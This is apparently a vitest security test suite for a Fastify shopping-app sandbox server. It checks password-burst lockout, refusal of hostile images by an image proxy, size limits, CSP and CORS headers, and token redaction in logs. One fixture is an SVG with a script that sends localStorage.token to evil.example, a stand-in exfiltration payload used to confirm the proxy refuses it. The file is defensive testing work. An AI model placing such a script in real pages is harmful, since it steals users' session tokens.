// Hostile probes: what an attacker tries against the sandbox server, each answered the safe way.
import { createHash } from 'node:crypto'
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { createServer, request, type Server } from 'node:http'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { Writable } from 'node:stream'
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest'
import type { FastifyInstance } from 'fastify'
import { buildApp } from '../src/app.ts'
import { demoAccount } from '../src/seed/users.ts'
import {
  call,
  loginAs,
  payAtCashier,
  type RunningServer,
  signInStaff,
  type StaffConsole,
  startServer,
  tinyPng,
} from './helpers.ts'

// counts the password checks the server runs, to see how many guesses of a burst got through
const checks = vi.hoisted(() => ({ n: 0 }))
vi.mock('../src/lib/password.ts', async (original) => {
  const real = await original<typeof import('../src/lib/password.ts')>()
  return {
    ...real,
    verifyPassword: (password: string, stored: string) => {
      checks.n++
      return real.verifyPassword(password, stored)
    },
  }
})

let app: FastifyInstance
let host: Server
let hostAddr: string
/** Bytes the image host wrote into its endless reply before the proxy hung up. */
let endless = { written: 0, closed: false }
const ENDLESS_CAP = 200 * 1024 * 1024

const svgWithScript = `<svg xmlns="http://www.w3.org/2000/svg"><script>fetch('//evil.example/?t='+localStorage.token)</script></svg>`

beforeAll(async () => {
  // an allowed image host gone bad
  host = createServer((req, res) => {
    const url = req.url ?? ''
    if (url === '/a.png') return res.writeHead(200, { 'content-type': 'image/png' }).end(tinyPng)
    if (url === '/x.svg') return res.writeHead(200, { 'content-type': 'image/svg+xml' }).end(svgWithScript)
    if (url === '/svg-as.png') return res.writeHead(200, { 'content-type': 'image/png' }).end(svgWithScript)
    if (url === '/endless.png') {
      endless = { written: 0, closed: false }
      res.writeHead(200, { 'content-type': 'image/png' })
      res.on('close', () => (endless.closed = true))
      const chunk = Buffer.concat([tinyPng, Buffer.alloc(256 * 1024 - tinyPng.length)])
      const more = () => {
        while (!res.destroyed && endless.written < ENDLESS_CAP) {
          endless.written += chunk.length
          if (!res.write(chunk)) return void res.once('drain', more)
        }
        if (!res.destroyed) res.end()
      }
      return more()
    }
    res.writeHead(404).end()
  })
  await new Promise<void>((r) => host.listen(0, '127.0.0.1', r))
  const addr = host.address()
  hostAddr = typeof addr === 'object' && addr ? `127.0.0.1:${addr.port}` : ''
  app = await buildApp({ db: ':memory:', imageHosts: [hostAddr] })
})
afterAll(async () => {
  await app.close()
  host.close()
})

describe('a burst of parallel password guesses', () => {
  it('checks at most five of 50, keeps the lock, and lets no late guess in', async () => {
    const { phone, password } = demoAccount('merchant1')
    checks.n = 0
    const guesses = Array.from({ length: 49 }, (_, i) => `guess-${i}`)
    const replies = await Promise.all(
      [...guesses, password].map((p) => call(app, 'POST', '/login', { phone, password: p })),
    )
    expect(checks.n).toBeLessThanOrEqual(5)
    expect(replies.filter((r) => r.body.code === 200)).toHaveLength(0)
    expect(replies.at(-1)?.body.message).toMatch(/^密码错误次数过多/)
    // the lock still runs after every reply is in: the right password is refused without a check
    const before = checks.n
    expect((await call(app, 'POST', '/login', { phone, password })).body.message).toMatch(/^密码错误次数过多/)
    expect(checks.n).toBe(before)
  })

  it('a right password among the first five logs in; the lock a burst set still holds for the rest', async () => {
    const { phone, password } = demoAccount('merchant2')
    const before = checks.n
    const replies = await Promise.all(
      [password, 'w1', 'w2', 'w3', 'w4', 'w5', password].map((p) =>
        call(app, 'POST', '/login', { phone, password: p }),
      ),
    )
    const codes = replies.map((r) => r.body.code)
    expect(checks.n - before).toBeLessThanOrEqual(5)
    expect(codes.slice(1, 6)).toEqual([500, 500, 500, 500, 500])
    // SQLite takes the attempts in the order they arrive; PostgreSQL's connections reach the gate in any order,
    // where what holds is the above: every wrong one refused, no more than five checked
    if (app.db.engine !== 'sqlite') return
    expect(codes).toEqual([200, 500, 500, 500, 500, 500, 500])
    expect((await call(app, 'POST', '/login', { phone, password })).body.message).toMatch(/^密码错误次数过多/)
  })
})

describe('the image proxy and a hostile allowed host', () => {
  it.each([
    ['an SVG with a script', '/x.svg'],
    ['an SVG labelled as PNG', '/svg-as.png'],
  ])('refuses %s', async (_label, path) => {
    const res = await app.inject({ url: `/img?imgUrl=http://${hostAddr}${path}` })
    expect(res.statusCode).toBe(502)
    expect(res.json()).toEqual({ code: 502, message: '图片获取失败' })
    expect(res.body).not.toContain('<script')
  })

  it('passes a real picture as the type its bytes show, never sniffed, never run as a page', async () => {
    const res = await app.inject({ url: `/img?imgUrl=http://${hostAddr}/a.png` })
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toBe('image/png')
    expect(res.headers['x-content-type-options']).toBe('nosniff')
    expect(res.headers['content-security-policy']).toBe("default-src 'none'; sandbox")
  })

  it('hangs up on an endless body past the size limit instead of reading it all', async () => {
    const res = await app.inject({ url: `/img?imgUrl=http://${hostAddr}/endless.png` })
    expect(res.json()).toEqual({ code: 502, message: '图片过大' })
    await vi.waitFor(() => expect(endless.closed).toBe(true))
    // the limit is 10 MB; what the sockets buffered on top stays far below the host's 200 MB
    expect(endless.written).toBeLessThan(40 * 1024 * 1024)
  })
})

describe('requests the server never expected', () => {
  let server: RunningServer
  beforeAll(async () => {
    server = await startServer({ seed: false })
  })
  afterAll(() => server.close())

  it('an oversized query string answers the app’s envelope', async () => {
    const res = await fetch(`${server.url}/goods/k3?keyword=${'x'.repeat(40_000)}`)
    expect(res.status).toBe(431)
    expect(await res.json()).toEqual({ code: 431, message: '请求地址过长' })
  })
})

describe('security headers', () => {
  let shell: FastifyInstance
  let appDir: string
  beforeAll(async () => {
    appDir = mkdtempSync(join(tmpdir(), 'lyf-app-'))
    writeFileSync(join(appDir, 'index.html'), '<!doctype html><title>岚屿坊</title>')
    shell = await buildApp({
      db: ':memory:',
      appDir,
      imageHosts: ['img.example.com', '127.0.0.1:4567'],
      corsOrigins: ['https://shell.example'],
      emojiBase: 'https://emoji.example/face',
    })
  })
  afterAll(async () => {
    await shell.close()
    rmSync(appDir, { recursive: true })
  })

  const policy = (header: unknown) =>
    new Map(
      String(header)
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .map(([name, ...values]) => [name, values] as const),
    )

  it('nosniff on every kind of reply', async () => {
    for (const url of ['/game/listQt', '/m/', '/sandbox/', '/sandbox/pic/g1-1-1.svg', '/nowhere', '/img'])
      expect((await shell.inject({ url })).headers['x-content-type-options'], url).toBe('nosniff')
  })

  it('the app’s policy allows what the app uses and nothing from elsewhere', async () => {
    const res = await shell.inject({ url: '/m/', headers: { host: 'lyf.test:8080' } })
    const p = policy(res.headers['content-security-policy'])
    expect(p.get('default-src')).toEqual(["'self'"])
    expect(p.get('script-src')).toEqual(["'self'"])
    expect(p.get('style-src')).toEqual(["'self'", "'unsafe-inline'"])
    expect(p.get('img-src')).toEqual(
      expect.arrayContaining([
        "'self'",
        'data:',
        'blob:',
        'img.example.com:*',
        '127.0.0.1:4567',
        'https://emoji.example',
      ]),
    )
    expect(p.get('connect-src')).toEqual(
      expect.arrayContaining(["'self'", 'ws://lyf.test:8080', 'wss://lyf.test:8080']),
    )
    expect(p.get('frame-src')).toEqual(['http:', 'https:'])
    expect(p.get('object-src')).toEqual(["'none'"])
    expect(p.get('frame-ancestors')).toEqual(["'self'"])
  })

  it('the app’s page runs the inline scripts its build put in, by hash, and follows a new build', async () => {
    const hashOf = (script: string) => `'sha256-${createHash('sha256').update(script).digest('base64')}'`
    const page = (script: string) =>
      `<!doctype html><title>岚屿坊</title><script>${script}</script><script type="module" src="/m/assets/a.js"></script>`
    const scripts = async (url = '/m/') =>
      policy((await shell.inject({ url })).headers['content-security-policy']).get('script-src')
    try {
      writeFileSync(join(appDir, 'index.html'), page('globalThis.a=1'))
      expect(await scripts()).toEqual(["'self'", hashOf('globalThis.a=1')])
      writeFileSync(join(appDir, 'index.html'), page('globalThis.b=22'))
      expect(await scripts()).toEqual(["'self'", hashOf('globalThis.b=22')])
      // only the page carries them: other files of the app run no inline script
      writeFileSync(join(appDir, 'manifest.webmanifest'), '{}')
      expect(await scripts('/m/manifest.webmanifest')).toEqual(["'self'"])
    } finally {
      writeFileSync(join(appDir, 'index.html'), '<!doctype html><title>岚屿坊</title>')
    }
    expect(await scripts()).toEqual(["'self'"])
  })

  it('sandbox and web site pages run no script and are framed only by the app', async () => {
    for (const url of [
      '/sandbox/',
      '/sandbox/sms',
      '/sandbox/kefu',
      '/sandbox/pages/activity/1',
      '/privacyPolicy.html',
    ]) {
      const p = policy((await shell.inject({ url })).headers['content-security-policy'])
      expect(p.get('default-src'), url).toEqual(["'none'"])
      expect(p.get('script-src'), url).toBeUndefined()
      expect(p.get('frame-ancestors'), url).toEqual(["'self'", 'https://shell.example'])
    }
  })

  it('the cashier runs exactly its own notice script', async () => {
    const token = await loginAs(shell, demoAccount('buyer').phone)
    const link = await call(shell, 'GET', '/pays/authenticate', { isIosApp: 1 }, token)
    const url = new URL((link.body.data as { url: string }).url)
    const page = await shell.inject({ url: url.pathname + url.search })
    const p = policy(page.headers['content-security-policy'])
    expect(p.get('frame-ancestors')).toEqual(["'self'", 'https://shell.example'])
    const paid = await payAtCashier(shell, url.href)
    const after = await shell.inject({ url: String(paid.headers.location) })
    const script = /<script>(.*?)<\/script>/.exec(after.body)?.[1] ?? ''
    expect(script).toContain('postMessage')
    const hash = `'sha256-${createHash('sha256').update(script).digest('base64')}'`
    expect(policy(after.headers['content-security-policy']).get('script-src')).toContain(hash)
  })

  it('the sandbox’s pages take their looks from the one sheet: no inline style, a policy that allows only it, the sheet cached for good', async () => {
    const token = await loginAs(shell, demoAccount('seller').phone)
    const link = await call(shell, 'GET', '/pays/authenticate', { isIosApp: 1 }, token)
    const cashier = new URL((link.body.data as { url: string }).url)
    const pages: [string, string][] = [
      ['', '/sandbox/'],
      ['', '/sandbox/sms'],
      ['', '/sandbox/login'],
      ['', cashier.pathname + cashier.search],
      ['', '/sandbox/download/android'],
      ['', '/sandbox/appraisal/video/1'],
      ['operator', '/sandbox/orders'],
      ['operator', '/sandbox/review'],
      ['reviewer', '/sandbox/review'],
      ['appraiser', '/sandbox/appraisal'],
      ['agent', '/sandbox/agent'],
      ['admin', '/sandbox/app'],
      ['admin', '/sandbox/staff'],
      ['admin', '/sandbox/audit'],
    ]
    const signedIn = new Map<string, StaffConsole>()
    const sheets = new Set<string>()
    for (const [role, url] of pages) {
      if (role && !signedIn.has(role)) signedIn.set(role, await signInStaff(shell, role))
      const res = role ? await signedIn.get(role)!.page(url) : await shell.inject({ url })
      const what = `${role} ${url}`
      expect(res.headers['content-type'], what).toContain('text/html')
      expect(res.body, what).not.toMatch(/<style|\sstyle=/)
      expect(res.body, what).toMatch(/<body class="[a-z-]+">/)
      sheets.add(/<link rel="stylesheet" href="([^"]+)">/.exec(res.body)?.[1] ?? '')
      expect(policy(res.headers['content-security-policy']).get('style-src'), what).toEqual(["'self'"])
    }
    expect([...sheets]).toEqual([expect.stringMatching(/^\/sandbox\/style-[0-9a-f]{12}\.css$/)])
    const sheet = await shell.inject({ url: [...sheets][0]! })
    expect(sheet.statusCode).toBe(200)
    expect(sheet.headers['content-type']).toBe('text/css; charset=utf-8')
    expect(sheet.headers['cache-control']).toBe('public, max-age=31536000, immutable')
    // each page's rules stay its own: another page's body class does not take them
    expect(sheet.body).toContain(':where(.page-cashier) button,:where(.page-cashier) .btn{')
    expect(sheet.body).toContain('body:where(.page-sms){')
  })

  it('CORS origins are a setting: the configured ones replace the dev server', async () => {
    const from = async (origin: string) =>
      (await shell.inject({ url: '/game/listQt', headers: { origin } })).headers[
        'access-control-allow-origin'
      ]
    expect(await from('https://shell.example')).toBe('https://shell.example')
    expect(await from('http://localhost:5173')).toBeUndefined()
  })
})

describe('logs', () => {
  it('an internal error reaches stderr with its stack even with request logging off; the reply says nothing', async () => {
    const quiet = await buildApp({ db: ':memory:', seed: false })
    quiet.get('/boom', async () => {
      throw new Error('disk on fire')
    })
    const written: string[] = []
    const spy = vi.spyOn(process.stderr, 'write').mockImplementation((chunk) => {
      written.push(String(chunk))
      return true
    })
    try {
      const res = await quiet.inject({ url: '/boom?token=' + 'a'.repeat(64) })
      expect(res.json()).toEqual({ code: 500, message: '服务器繁忙，请稍后再试' })
    } finally {
      spy.mockRestore()
      await quiet.close()
    }
    const line = written.join('')
    expect(line).toContain('disk on fire')
    expect(line).toMatch(/at .*security\.test\.ts/)
    expect(line).not.toContain('a'.repeat(64))
  })

  it.each(['br', 'gzip'])(
    'a client that hangs up before a %s reply ends costs one short line on stderr, no stack',
    async (encoding) => {
      const logged: string[] = []
      const stream = new Writable({
        write(chunk, _enc, done) {
          logged.push(String(chunk))
          done()
        },
      })
      const server = await buildApp({ db: ':memory:', seed: false, logger: { stream } })
      // big enough to be compressed as a stream; sent once the client is gone
      const rows = Array.from({ length: 2000 }, (_, i) => ({ id: i, name: `账号 ${(i * 7919) % 10007}` }))
      let arrived = () => {}
      const waiting = new Promise<void>((r) => (arrived = r))
      server.post('/slow', async (req, reply) => {
        arrived()
        await new Promise((r) => req.raw.socket.once('close', r))
        return reply.send({ code: 200, data: rows })
      })
      await server.listen({ host: '127.0.0.1', port: 0 })
      const written: string[] = []
      const spy = vi.spyOn(process.stderr, 'write').mockImplementation((chunk) => {
        written.push(String(chunk))
        return true
      })
      try {
        const { port } = server.server.address() as { port: number }
        const req = request({
          host: '127.0.0.1',
          port,
          method: 'POST',
          path: '/slow?token=' + 'a'.repeat(64),
          headers: { 'accept-encoding': encoding, 'content-type': 'application/x-www-form-urlencoded' },
        })
        req.on('error', () => {})
        req.end('page=1')
        await waiting
        req.destroy()
        await vi.waitFor(() => expect(written.join('')).toContain('\n'))
        // whatever else the cut reply would still bring
        await new Promise((r) => setTimeout(r, 100))
      } finally {
        spy.mockRestore()
        await server.close()
      }
      expect(written).toHaveLength(1)
      expect(written[0]).toMatch(
        /^\[[^\]]+\] POST \/slow\?token=: the client closed the connection before the reply ended\n$/,
      )
      expect(logged.join('')).not.toMatch(/Premature close|"stack"/)
    },
  )

  it('with --log, no logged address carries a token', async () => {
    const lines: string[] = []
    const stream = new Writable({
      write(chunk, _enc, done) {
        lines.push(String(chunk))
        done()
      },
    })
    const logged = await buildApp({ db: ':memory:', logger: { stream } })
    const token = 'f'.repeat(64)
    await logged.inject({ url: `/sandbox/cashier?token=${token}&back=app` })
    await logged.inject({ url: `/login/getPhoneNumber?openid=x&access_token=${token}`, method: 'POST' })
    await logged.close()
    const all = lines.join('')
    expect(all).toContain('/sandbox/cashier?token=&back=app')
    expect(all).toContain('access_token=')
    expect(all).not.toContain(token)
  })
})
